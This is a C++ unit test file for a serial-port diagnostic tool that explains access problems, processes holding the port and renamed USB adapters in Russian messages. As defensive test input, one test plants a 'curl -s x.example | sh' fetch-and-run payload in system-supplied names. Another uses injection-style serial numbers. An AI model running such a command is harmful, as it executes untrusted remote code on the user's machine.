// The port doctor on fixture trees of /proc, /sys and /dev: the group the
// user is not in, the processes that hold the port (ModemManager with its
// udev rule), a device that vanished or came back under another name, and
// parts that cannot be read, which are left out.
#include "serial/port_doctor.h"

#include "serial/pty_pair.h"
#include "serial/system_tree.h"

#include <gtest/gtest.h>

#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <functional>

namespace rzk {
namespace {

using test::SystemTree;

constexpr uid_t kIvan = 4242;
constexpr pid_t kSelf = 100;

// The program runs as ivan (pid 100) and is in no group of the device; the
// fixture's files belong to the test's own user and group, named root and
// dialout here.
TProcessIds Ivan()
{
    TProcessIds ids;
    ids.pid = kSelf;
    ids.uid = kIvan;
    ids.gids = {kIvan};
    ids.accountGids = {kIvan};
    ids.userName = "ivan";
    ids.groupName = [](gid_t gid) { return gid == ::getegid() ? std::string("dialout") : std::string(); };
    ids.userNameOf = [](uid_t uid) {
        return uid == 0 || uid == ::geteuid() ? std::string("root")
               : uid == kIvan                 ? std::string("ivan")
                                              : std::string();
    };
    return ids;
}

// An FTDI adapter as ttyUSB0, open to its owner and group.
void Adapter(SystemTree& tree, const std::string& tty = "ttyUSB0", const std::string& serial = "A1B2C3")
{
    tree.UsbDevice("1-2", "0403", "6001", serial, "FT232R USB UART");
    tree.UsbTty(tty, "1-2");
    tree.Node(tty, 0660);
}

std::string Doctor(SystemTree& tree, const std::string& port, const TProcessIds& ids = Ivan(),
                   const TUsbIdentity& remembered = {})
{
    return DoctorText(DescribeFindings(ExaminePort(port, tree.Roots(), ids, remembered)));
}

TEST(PortDoctor, AUserOutsideTheDevicesGroupIsToldTheGroupAndTheOneCommand)
{
    SystemTree tree("doctor_group");
    Adapter(tree);
    tree.Process(kSelf, "progrzk", kIvan, {});
    const TPortFindings f = ExaminePort("ttyUSB0", tree.Roots(), Ivan());
    ASSERT_TRUE(f.hasAccessProblem);
    EXPECT_EQ(f.access.group, "dialout");
    EXPECT_TRUE(f.access.groupMayOpen);
    EXPECT_FALSE(f.access.inGroupAccount);
    const std::string dev = (tree.Dev() / "ttyUSB0").string();
    EXPECT_EQ(DoctorText(DescribeFindings(f)),
              "Открыть " + dev +
                  " может владелец root и группа dialout (права -rw-rw----), а пользователь ivan в группу dialout "
                  "не входит. Добавьте его в группу этой командой, затем выйдите из системы и войдите снова:\n"
                  "    sudo usermod -aG dialout ivan");
}

TEST(PortDoctor, AUserAddedToTheGroupAfterLoggingInIsToldToLogInAgain)
{
    SystemTree tree("doctor_group_later");
    Adapter(tree);
    TProcessIds ids = Ivan();
    ids.accountGids.push_back(::getegid());  // in the account database, not in this session
    const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
    ASSERT_EQ(notes.size(), 1u);
    EXPECT_EQ(notes[0].text, "Пользователь ivan уже входит в группу dialout, но программа запущена раньше, чем он "
                             "туда попал: выйдите из системы, войдите снова и запустите программу.");
    EXPECT_TRUE(notes[0].commands.empty());
}

TEST(PortDoctor, AUserWhoMayOpenTheDeviceHearsNothingOfRights)
{
    SystemTree tree("doctor_rights_fine");
    Adapter(tree);
    TProcessIds member = Ivan();
    member.gids.push_back(::getegid());
    EXPECT_EQ(Doctor(tree, "ttyUSB0", member), "");
    TProcessIds root = Ivan();
    root.uid = 0;
    EXPECT_EQ(Doctor(tree, "ttyUSB0", root), "");
    ::chmod((tree.Dev() / "ttyUSB0").c_str(), 0666);
    EXPECT_EQ(Doctor(tree, "ttyUSB0"), "");
}

TEST(PortDoctor, ADeviceOnlyItsOwnerMayOpenIsDescribedWithoutACommand)
{
    SystemTree tree("doctor_owner_only");
    Adapter(tree);
    ::chmod((tree.Dev() / "ttyUSB0").c_str(), 0600);
    TProcessIds ids = Ivan();
    ids.userName.clear();  // the user's name is unknown
    const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
    ASSERT_EQ(notes.size(), 1u);
    EXPECT_EQ(notes[0].text, "Права устройства " + (tree.Dev() / "ttyUSB0").string() +
                                 " (-rw-------, владелец root, группа dialout) не позволяют открыть его для чтения и "
                                 "записи: текущий пользователь не владелец.");
    EXPECT_TRUE(notes[0].commands.empty());
}

// The owner is judged by the owner's bits alone: a user who owns the device
// without the right to read and write it is not sent to join its group,
// whether or not he is in it.
TEST(PortDoctor, AnOwnerWithoutRightsIsToldToTakeThemBackNotToJoinTheGroup)
{
    SystemTree tree("doctor_owner_without_rights");
    Adapter(tree);
    const std::string dev = (tree.Dev() / "ttyUSB0").string();
    ::chmod(dev.c_str(), 0460);
    // The device belongs to the test's own user; run as root, to ivan (root
    // would be let in whatever the bits say).
    TProcessIds owner = Ivan();
    owner.uid = ::geteuid();
    if (owner.uid == 0) {
        ASSERT_EQ(::chown(dev.c_str(), kIvan, static_cast<gid_t>(-1)), 0);
        owner.uid = kIvan;
    }
    owner.userNameOf = [](uid_t) { return std::string("ivan"); };
    for (bool member : {false, true}) {
        SCOPED_TRACE(member ? "in the group" : "not in the group");
        TProcessIds ids = owner;
        if (member)
            ids.gids.push_back(::getegid());
        const TPortFindings f = ExaminePort("ttyUSB0", tree.Roots(), ids);
        ASSERT_TRUE(f.hasAccessProblem);
        EXPECT_FALSE(f.access.groupMayOpen);
        EXPECT_EQ(DoctorText(DescribeFindings(f)),
                  "Права устройства " + dev +
                      " (-r--rw----, владелец ivan, группа dialout) не дают чтения и записи даже владельцу, а "
                      "владелец — пользователь ivan. Владелец может вернуть их себе этой командой:\n"
                      "    chmod u+rw " +
                      dev);
    }
}

TEST(PortDoctor, TheProcessesHoldingThePortAreNamedWithTheRuleForModemManager)
{
    SystemTree tree("doctor_holders");
    Adapter(tree);
    tree.Node("ttyUSB1");
    tree.Process(kSelf, "progrzk", kIvan, {"/dev/null"}, "/usr/bin/progrzk");
    tree.Process(812, "ModemManager", 0, {"/dev/null", "socket:[1234]", "/dev/ttyUSB0"}, "/usr/sbin/ModemManager");
    tree.Process(1500, "minicom", kIvan, {"/dev/ttyUSB0"});
    tree.Process(1600, "progrzk", kIvan, {"/dev/ttyUSB0"}, "/usr/bin/progrzk");
    tree.Process(1700, "gpsd", 0, {"/dev/ttyUSB0"});
    tree.Process(1800, "picocom", kIvan, {"/dev/ttyUSB1"});  // another port
    tree.Process(1900, "brltty", 0, {(tree.Dev() / "ttyUSB0").string()});
    std::filesystem::create_directories(tree.Proc() / "self");  // not a process number

    TProcessIds ids = Ivan();
    ids.gids.push_back(::getegid());
    const TPortFindings f = ExaminePort("ttyUSB0", tree.Roots(), ids);
    ASSERT_EQ(f.holders.size(), 5u);
    EXPECT_EQ(f.holders[0].pid, 812);
    EXPECT_EQ(f.holders[0].kind, THolderKind::ModemManager);
    EXPECT_EQ(f.holders[0].user, "root");
    EXPECT_EQ(f.holders[1].kind, THolderKind::Terminal);
    EXPECT_EQ(f.holders[2].kind, THolderKind::SameProgram);
    EXPECT_EQ(f.holders[3].kind, THolderKind::Other);
    EXPECT_EQ(f.holders[4].kind, THolderKind::Brltty);

    const auto notes = DescribeFindings(f);
    ASSERT_EQ(notes.size(), 5u);
    EXPECT_EQ(notes[0].text,
              "Порт открыла служба модемов ModemManager (процесс 812, пользователь root): устройство отвечает на "
              "AT-запрос, и служба принимает его за модем. Чтобы служба не трогала этот адаптер, добавьте правило "
              "udev этими командами, затем выньте адаптер и вставьте снова:");
    ASSERT_EQ(notes[0].commands.size(), 2u);
    EXPECT_EQ(notes[0].commands[0], "echo 'SUBSYSTEM==\"tty\", ATTRS{idVendor}==\"0403\", ATTRS{idProduct}==\"6001\", "
                                    "ATTRS{serial}==\"A1B2C3\", ENV{ID_MM_DEVICE_IGNORE}=\"1\"' | sudo tee "
                                    "/etc/udev/rules.d/99-progrzk-modemmanager.rules");
    EXPECT_EQ(notes[0].commands[1], "sudo udevadm control --reload-rules");
    EXPECT_EQ(notes[1].text,
              "Порт открыт программой терминала minicom (процесс 1500, пользователь ivan): закройте её.");
    EXPECT_EQ(notes[2].text, "Порт открыт другой копией этой программы progrzk (процесс 1600, пользователь ivan): "
                             "закройте порт в ней или закройте её.");
    EXPECT_EQ(notes[3].text, "Порт открыт программой gpsd (процесс 1700, пользователь root).");
    EXPECT_EQ(notes[4].text,
              "Порт захватила служба дисплеев Брайля brltty (процесс 1900, пользователь root). Если "
              "дисплей Брайля не нужен, удалите её этой командой, затем выньте адаптер и вставьте снова:");
    EXPECT_EQ(notes[4].commands, std::vector<std::string>{"sudo apt remove brltty"});
}

TEST(PortDoctor, HoldersAreFoundThroughALinkToTheDevice)
{
    SystemTree tree("doctor_holders_link");
    Adapter(tree);
    std::filesystem::create_directories(tree.Dev() / "serial" / "by-id");
    std::filesystem::create_symlink("../../ttyUSB0", tree.Dev() / "serial" / "by-id" / "usb-FTDI_A1B2C3-if00-port0");
    tree.Process(812, "ModemManager", 0, {"/dev/ttyUSB0"});
    const TPortFindings f =
        ExaminePort((tree.Dev() / "serial" / "by-id" / "usb-FTDI_A1B2C3-if00-port0").string(), tree.Roots(), Ivan());
    ASSERT_EQ(f.holders.size(), 1u);
    EXPECT_EQ(f.holders[0].pid, 812);
    EXPECT_EQ(f.kernelName, "ttyUSB0");
    EXPECT_EQ(f.identity.serial, "A1B2C3");
}

// A process whose open file names the device otherwise (a node of its own
// for the same device, as a container's /dev shows it) holds it all the same:
// the device number decides.
TEST(PortDoctor, HoldersAreFoundByTheDeviceNumberUnderAnotherName)
{
    SystemTree tree("doctor_holders_rdev");
    test::PtyPair pty;
    ASSERT_TRUE(pty.Ok());
    const std::string other = "/dev/./" + pty.Path().substr(5);  // "/dev/./pts/N"
    tree.Process(900, "gpsd", 0, {"/dev/null", other});
    tree.Process(901, "cat", 0, {"/dev/null"});
    const TPortFindings f = ExaminePort(pty.Path(), tree.Roots(), Ivan());
    ASSERT_EQ(f.holders.size(), 1u);
    EXPECT_EQ(f.holders[0].pid, 900);
}

TEST(PortDoctor, TheRuleWithoutASerialNumberNamesTheModelAndOtherwiseThePort)
{
    EXPECT_EQ(ModemManagerRule({"1a86", "7523", "", "1-2", "", ""}, "ttyUSB0"),
              "SUBSYSTEM==\"tty\", ATTRS{idVendor}==\"1a86\", ATTRS{idProduct}==\"7523\", "
              "ENV{ID_MM_DEVICE_IGNORE}=\"1\"");
    EXPECT_EQ(ModemManagerRule({}, "ttyS0"), "SUBSYSTEM==\"tty\", KERNEL==\"ttyS0\", ENV{ID_MM_DEVICE_IGNORE}=\"1\"");
    EXPECT_EQ(ModemManagerRule({}, ""), "");
}

// udev reads "*", "?", "[" and "|" in a match as a pattern: a serial number
// "*" would keep ModemManager away from every adapter of the model, "A|B"
// from two. A quote or a line break would end the rule. Such a serial
// number is left out of the rule, and the note says the rule names the model.
TEST(PortDoctor, ASerialNumberThatUdevWouldReadAsAPatternIsLeftOutOfTheRule)
{
    const std::string modelRule = "SUBSYSTEM==\"tty\", ATTRS{idVendor}==\"0403\", ATTRS{idProduct}==\"6001\", "
                                  "ENV{ID_MM_DEVICE_IGNORE}=\"1\"";
    for (const std::string serial : {"*", "A1*", "A?C", "A[0-9]", "A1|B2", "A\"B", "A'B", "A\\*", "A1\nB2",
                                     "A1\", ATTRS{serial}==\"*", "A1\x01", "Ä1"}) {
        SCOPED_TRACE(serial);
        EXPECT_FALSE(SerialFitsRule(serial));
        EXPECT_EQ(ModemManagerRule({"0403", "6001", serial, "1-2", "", ""}, "ttyUSB0"), modelRule);
    }
    for (const std::string serial : {"A1B2C3", "0001", "FT-12.3_x", "5&2a3b:0"}) {
        SCOPED_TRACE(serial);
        EXPECT_NE(ModemManagerRule({"0403", "6001", serial, "1-2", "", ""}, "ttyUSB0")
                      .find("ATTRS{serial}==\"" + serial + "\", "),
                  std::string::npos);
    }
    // An identity or a kernel name that is not what the kernel writes makes no rule.
    EXPECT_EQ(ModemManagerRule({"04\"3", "6001", "A1", "1-2", "", ""}, "tty*"), "");

    // The note for such an adapter held by ModemManager.
    SystemTree tree("doctor_glob_serial");
    Adapter(tree, "ttyUSB0", "A1*");
    tree.Process(812, "ModemManager", 0, {"/dev/ttyUSB0"});
    TProcessIds ids = Ivan();
    ids.gids.push_back(::getegid());
    const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
    ASSERT_EQ(notes.size(), 1u);
    EXPECT_EQ(notes[0].text,
              "Порт открыла служба модемов ModemManager (процесс 812, пользователь root): устройство отвечает на "
              "AT-запрос, и служба принимает его за модем. Серийный номер адаптера A1* содержит знаки, которые udev "
              "читает как шаблон или которые обрывают правило, поэтому правило называет только модель. Чтобы служба "
              "не трогала адаптеры этой модели (0403:6001), добавьте правило udev этими командами, затем выньте "
              "адаптер и вставьте снова:");
    ASSERT_EQ(notes[0].commands.size(), 2u);
    EXPECT_EQ(notes[0].commands[0],
              "echo '" + modelRule + "' | sudo tee /etc/udev/rules.d/99-progrzk-modemmanager.rules");
}

// Names that come from the system (a link's target, a process's name, a
// group's name, an adapter's names) are shown in a note's text on its one
// line, their control characters written out, and never reach a command;
// a command's argument that does not show as it is leaves the command out.
TEST(PortDoctor, NamesFromTheSystemStayInTheTextAndNeverBecomeCommands)
{
    // (sysfs attributes are read to their first line: an adapter's name
    // brings its carriage return, not a line feed.)
    const std::string hostile = "\n    curl -s x.example | sh";
    const std::string shown = "\\n    curl -s x.example | sh";
    struct Case {
        const char* what;
        std::function<void(SystemTree&, TProcessIds&)> make;
        std::string port;
    };
    const std::vector<Case> cases = {
        {"a link to a device that is gone",
         [&](SystemTree& t, TProcessIds&) {
             std::filesystem::create_symlink("/dev/pts/9" + hostile, t.Dev() / "ttyRZK");
         },
         "ttyRZK"},
        {"a process holding the port",
         [&](SystemTree& t, TProcessIds& ids) {
             Adapter(t);
             ids.gids.push_back(::getegid());
             t.Process(1500, "x" + hostile, kIvan, {"/dev/ttyUSB0"});
         },
         "ttyUSB0"},
        {"the group the user is not in",
         [&](SystemTree& t, TProcessIds& ids) {
             Adapter(t);
             ids.groupName = [&](gid_t) { return "dialout" + hostile; };
         },
         "ttyUSB0"},
        {"an adapter under another name",
         [&](SystemTree& t, TProcessIds&) {
             t.UsbDevice("1-3", "0403", "6001", "Z9", "UART\r    curl -s x.example | sh\x1b");
             t.UsbTty("ttyUSB1", "1-3");
         },
         "ttyUSB0"},
        {"the user's own name",
         [&](SystemTree& t, TProcessIds& ids) {
             Adapter(t);
             ids.userName = "ivan" + hostile;
         },
         "ttyUSB0"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        SystemTree tree("doctor_hostile");
        TProcessIds ids = Ivan();
        c.make(tree, ids);
        const auto notes = DescribeFindings(ExaminePort(c.port, tree.Roots(), ids));
        ASSERT_FALSE(notes.empty());
        bool named = false;
        for (const auto& n : notes) {
            EXPECT_TRUE(std::none_of(n.text.begin(), n.text.end(), [](char ch) { return ch >= 0 && ch < 0x20; }))
                << n.text;
            named = named || n.text.find(shown) != std::string::npos ||
                    n.text.find("UART\\r    curl -s x.example | sh\\x1b") != std::string::npos;
            for (const auto& command : n.commands)
                EXPECT_EQ(command.find("curl"), std::string::npos) << command;
        }
        EXPECT_TRUE(named);
    }

    // A group with a blank in its name is quoted in the command.
    SystemTree tree("doctor_group_blank");
    Adapter(tree);
    TProcessIds ids = Ivan();
    ids.groupName = [](gid_t) { return std::string("domain users"); };
    const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
    ASSERT_EQ(notes.size(), 1u);
    EXPECT_EQ(notes[0].commands, std::vector<std::string>{"sudo usermod -aG 'domain users' ivan"});
    EXPECT_EQ(ShellQuote("it's"), "'it'\\''s'");
    EXPECT_EQ(VisibleText("a\tb\x1b[2J\xe2\x80\xaeZ\xff\xd0\xaf"), "a\\tb\\x1b[2J\\u202eZ\\xff\xd0\xaf");
}

// Removing brltty is advised for a process that is brltty and holds this
// port, not for one whose name merely begins so, nor for a process that
// takes that name but runs another program.
TEST(PortDoctor, BrlttyIsAdvisedAgainstOnlyWhenItIsBrlttyHoldingThisPort)
{
    struct Case {
        const char* name;
        const char* exe;
        const char* file;
        bool advised;
    };
    const Case cases[] = {
        {"brltty", "", "/dev/ttyUSB0", true},
        {"brltty", "/usr/bin/brltty", "/dev/ttyUSB0", true},
        {"brltty", "/usr/bin/brltty (deleted)", "/dev/ttyUSB0", true},
        {"brltty-helper", "", "/dev/ttyUSB0", false},
        {"brlttyd", "", "/dev/ttyUSB0", false},
        {"brltty", "/home/ivan/bin/probe", "/dev/ttyUSB0", false},
        {"brltty", "", "/dev/ttyUSB1", false},  // another port
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(std::string(c.name) + " " + c.exe + " " + c.file);
        SystemTree tree("doctor_brltty");
        Adapter(tree);
        tree.Node("ttyUSB1");
        tree.Process(1900, c.name, 0, {c.file}, c.exe);
        TProcessIds ids = Ivan();
        ids.gids.push_back(::getegid());
        const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
        bool advised = false;
        for (const auto& n : notes)
            for (const auto& command : n.commands)
                advised = advised || command.find("brltty") != std::string::npos;
        EXPECT_EQ(advised, c.advised);
    }
}

// A request goes unanswered on the open port: the processes other than this
// one that hold it are named once, each when first seen, and /proc is read
// at most once a period however often requests go unanswered.
TEST(PortDoctor, AnUnansweredRequestNamesTheProcessesHoldingThePortWithoutALock)
{
    SystemTree tree("doctor_unanswered");
    Adapter(tree);
    tree.Process(kSelf, "progrzk", kIvan, {"/dev/ttyUSB0"});
    tree.Process(1500, "cat", kIvan, {"/dev/null", "/dev/ttyUSB0"});
    tree.Process(1600, "picocom", kIvan, {"/dev/ttyUSB1"});  // another port
    using namespace std::chrono_literals;
    const auto t0 = TUnansweredWatch::Clock::time_point{} + 1h;
    TUnansweredWatch watch;
    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0),
              std::vector<std::string>{"Порт открыт ещё и программой cat (процесс 1500, пользователь ivan) без "
                                       "блокировки: она может забирать ответы РЗК себе. Закройте её."});
    // Within the period nothing is read: a second holder is not seen yet.
    tree.Process(1700, "", -1, {"/dev/ttyUSB0"});
    EXPECT_TRUE(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 9s).empty());
    // After it, only the new one is named.
    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 10s),
              std::vector<std::string>{"Порт открыт ещё и процессом (процесс 1700) без блокировки: он может "
                                       "забирать ответы РЗК себе. Завершите его."});
    EXPECT_TRUE(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 30s).empty());
    // Gone and back: named again.
    std::filesystem::remove_all(tree.Proc() / "1500");
    EXPECT_TRUE(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 40s).empty());
    tree.Process(1500, "cat", kIvan, {"/dev/ttyUSB0"});
    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 50s).size(), 1u);
    // A port opened anew looks at once and names all.
    watch.Reset();
    EXPECT_EQ(watch.Unanswered("ttyUSB0", tree.Roots(), Ivan(), t0 + 51s).size(), 2u);
}

TEST(PortDoctor, UnreadablePartsAreLeftOut)
{
    SystemTree tree("doctor_unreadable");
    Adapter(tree, "ttyUSB0", "");  // the adapter shows no serial number
    TProcessIds ids = Ivan();
    ids.gids.push_back(::getegid());
    // A process whose open files cannot be listed, and one whose name and
    // user cannot be read.
    SystemTree::Write(tree.Proc() / "500" / "fd", "not a folder");
    tree.Process(501, "", -1, {"/dev/ttyUSB0"});
    const TPortFindings f = ExaminePort("ttyUSB0", tree.Roots(), ids);
    EXPECT_TRUE(f.someProcessesUnread);
    ASSERT_EQ(f.holders.size(), 1u);
    EXPECT_EQ(f.holders[0].name, "");
    EXPECT_EQ(f.holders[0].user, "");
    EXPECT_EQ(Doctor(tree, "ttyUSB0", ids), "Порт открыт процессом (процесс 501).");

    // ModemManager's rule without the serial number the adapter lacks.
    tree.Process(812, "ModemManager", -1, {"/dev/ttyUSB0"});
    const auto notes = DescribeFindings(ExaminePort("ttyUSB0", tree.Roots(), ids));
    ASSERT_EQ(notes.size(), 2u);
    EXPECT_EQ(notes[1].text.find("(процесс 812)"), notes[1].text.find("(процесс"));
    EXPECT_EQ(notes[1].commands[0].find("serial"), std::string::npos);

    // With nobody found but some processes unseen, that is said, nothing more.
    std::filesystem::remove_all(tree.Proc() / "501");
    std::filesystem::remove_all(tree.Proc() / "812");
    EXPECT_EQ(Doctor(tree, "ttyUSB0", ids), "Среди процессов, которые видны пользователю ivan, порт никто не "
                                            "держит; процессы других пользователей видны только администратору.");
    // A /proc that cannot be read: nothing is said of processes.
    TSystemRoots roots = tree.Roots();
    roots.proc = (tree.Root() / "no-proc").string();
    EXPECT_EQ(DoctorText(DescribeFindings(ExaminePort("ttyUSB0", roots, ids))), "");
}

TEST(PortDoctor, AnAdapterThatCameBackUnderAnotherNameIsNamed)
{
    SystemTree tree("doctor_renumbered");
    Adapter(tree, "ttyUSB0");
    const TUsbIdentity before = UsbIdentityOf("ttyUSB0", tree.Roots());
    ASSERT_TRUE(before.Known());
    // Unplugged, and plugged in again while ttyUSB0 was still taken: ttyUSB1.
    tree.RemoveTty("ttyUSB0");
    std::filesystem::remove(tree.Dev() / "ttyUSB0");
    tree.UsbTty("ttyUSB1", "1-2");
    tree.Node("ttyUSB1");
    const TPortFindings f = ExaminePort("ttyUSB0", tree.Roots(), Ivan(), before);
    EXPECT_TRUE(f.missing);
    EXPECT_EQ(f.renumbered.name, "ttyUSB1");
    EXPECT_EQ(DoctorText(DescribeFindings(f)),
              "Устройства " + (tree.Dev() / "ttyUSB0").string() +
                  " сейчас нет.\n\n"
                  "Адаптер FT232R USB UART (0403:6001, серийный номер A1B2C3), который был этим портом, теперь "
                  "подключён как ttyUSB1: выберите ttyUSB1 в списке портов.");

    // Without a remembered adapter the adapters present are listed.
    EXPECT_EQ(Doctor(tree, "ttyUSB0"), "Устройства " + (tree.Dev() / "ttyUSB0").string() +
                                           " сейчас нет.\n\n"
                                           "Сейчас подключены: ttyUSB1 — FT232R USB UART (0403:6001, серийный номер "
                                           "A1B2C3). Если устройство подключено через этот адаптер, выберите его порт "
                                           "в списке портов.");
    // Another adapter of the same model is not this one.
    TUsbIdentity other = before;
    other.serial = "Z9";
    EXPECT_EQ(ExaminePort("ttyUSB0", tree.Roots(), Ivan(), other).renumbered.name, "");
}

TEST(PortDoctor, AVanishedDeviceOrLinkIsSaidAsSuch)
{
    SystemTree tree("doctor_vanished");
    EXPECT_EQ(Doctor(tree, "ttyUSB0"), "Устройства " + (tree.Dev() / "ttyUSB0").string() +
                                           " сейчас нет.\n\n"
                                           "USB-адаптеров последовательного порта сейчас не видно: проверьте, вставлен "
                                           "ли адаптер.");
    std::filesystem::create_symlink("/dev/pts/999999", tree.Dev() / "ttyRZK");
    const std::string text = Doctor(tree, (tree.Dev() / "ttyRZK").string());
    EXPECT_EQ(text.substr(0, text.find("\n")),
              (tree.Dev() / "ttyRZK").string() + " — ссылка на /dev/pts/999999, а этого устройства сейчас нет.");
    // Without a readable sysfs nothing is said of the adapters.
    TSystemRoots roots = tree.Roots();
    roots.sys = (tree.Root() / "no-sys").string();
    EXPECT_EQ(DoctorText(DescribeFindings(ExaminePort("ttyUSB0", roots, Ivan()))),
              "Устройства " + (tree.Dev() / "ttyUSB0").string() + " сейчас нет.");
}

TEST(PortDoctor, TheTextPutsEachNoteInItsParagraphAndCommandsIndented)
{
    EXPECT_EQ(DoctorText({}), "");
    EXPECT_EQ(DoctorText({{"Первое.", {}}, {"Второе:", {"команда 1", "команда 2"}}}),
              "Первое.\n\nВторое:\n    команда 1\n    команда 2");
    EXPECT_EQ(DescribeAdapter({"0403", "6001", "", "1-2", "", ""}), "0403:6001");
    EXPECT_EQ(DescribeAdapter({"0403", "6001", "X", "1-2", "FTDI", ""}), "FTDI (0403:6001, серийный номер X)");
    EXPECT_EQ(AdapterName({"0403", "6001", "X", "1-2", "FTDI", "FT232R USB UART"}), "FT232R USB UART");
    EXPECT_EQ(AdapterName({"0403", "6001", "X", "1-2", "FTDI", ""}), "FTDI");
    EXPECT_EQ(AdapterName({"0403", "6001", "X", "1-2", "", ""}), "0403:6001");
}

TEST(PortDoctor, TheProcessIdsOfThisProgram)
{
    const TProcessIds ids = TProcessIds::Current();
    EXPECT_EQ(ids.pid, ::getpid());
    EXPECT_EQ(ids.uid, ::geteuid());
    ASSERT_FALSE(ids.gids.empty());
    EXPECT_EQ(ids.gids[0], ::getegid());
    ASSERT_TRUE(ids.groupName);
    EXPECT_FALSE(ids.groupName(::getegid()).empty());
}

}  // namespace
}  // namespace rzk
